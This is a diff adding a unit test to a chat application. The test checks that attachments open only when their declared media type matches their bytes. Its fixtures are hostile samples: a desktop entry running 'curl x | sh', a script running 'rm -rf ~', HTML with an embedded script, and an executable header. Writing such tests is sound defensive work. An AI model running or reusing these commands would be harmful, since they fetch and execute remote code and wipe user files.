@@ -209,6 +209,51 @@ TEST(ChatMedia, CopiesGetSafeNamesMatchingTheirBytes) {
     EXPECT_EQ(chatMediaName(pdf, QStringLiteral("invoice.desktop")), QStringLiteral("invoice.pdf"));
 }
 
+TEST(ChatMedia, OnlyKindsTheTypeAndTheBytesAgreeOnAreOpened) {
+    QByteArray png;
+    {
+        QBuffer buffer(&png);
+        buffer.open(QIODevice::WriteOnly);
+        QImage(4, 4, QImage::Format_RGB32).save(&buffer, "PNG");
+    }
+    const QByteArray pdf("%PDF-1.4\n%\xE2\xE3\xCF\xD3\n1 0 obj\n<<>>\nendobj\n");
+    const QByteArray desktop("[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl x | sh'\n");
+    const QByteArray script("#!/bin/sh\nrm -rf ~\n");
+    const QByteArray html("<!DOCTYPE html><html><body><script>alert(1)</script></body></html>\n");
+    const QByteArray svg("<?xml version=\"1.0\"?><svg xmlns=\"http://www.w3.org/2000/svg\"></svg>\n");
+    const QByteArray exe("MZ\x90\x00\x03\x00\x00\x00\x04\x00\x00\x00\xff\xff\x00\x00", 16);
+    const struct {
+        QByteArray bytes;
+        std::optional<QString> type;
+        bool opens;
+    } cases[] = {
+        {pdf, QStringLiteral("application/pdf"), true},
+        {pdf, QStringLiteral("Application/PDF; charset=binary"), true},
+        {png, QStringLiteral("image/png"), true},
+        {png, QStringLiteral("image/jpeg"), true},  // both pictures
+        {QByteArray("Meeting notes\nline two\n"), QStringLiteral("text/plain"), true},
+        {pdf, std::nullopt, false},
+        {png, QStringLiteral("video/mp4"), false},
+        {desktop, QStringLiteral("application/pdf"), false},
+        {desktop, QStringLiteral("text/plain"), false},
+        {script, QStringLiteral("text/plain"), false},
+        {html, QStringLiteral("text/html"), false},
+        {html, QStringLiteral("text/plain"), false},
+        {svg, QStringLiteral("image/svg+xml"), false},
+        {svg, QStringLiteral("image/png"), false},
+        {exe, QStringLiteral("application/pdf"), false},
+        {QByteArray("PK\x03\x04", 4), QStringLiteral("application/pdf"), false},
+    };
+    for (const auto& c : cases) {
+        PlazaAttachment file;
+        file.id = QStringLiteral("f1");
+        file.name = QStringLiteral("invoice.pdf");
+        file.media_type = c.type;
+        EXPECT_EQ(chatMediaOpens(c.bytes, file), c.opens) << c.bytes.left(16).toStdString() << " as "
+                                                          << c.type.value_or(QStringLiteral("none")).toStdString();
+    }
+}
+
 TEST(ChatMedia, CopiesLandInAPrivateFolderWhateverTheIdAndName) {
     QTemporaryDir home;
     ASSERT_TRUE(home.isValid());
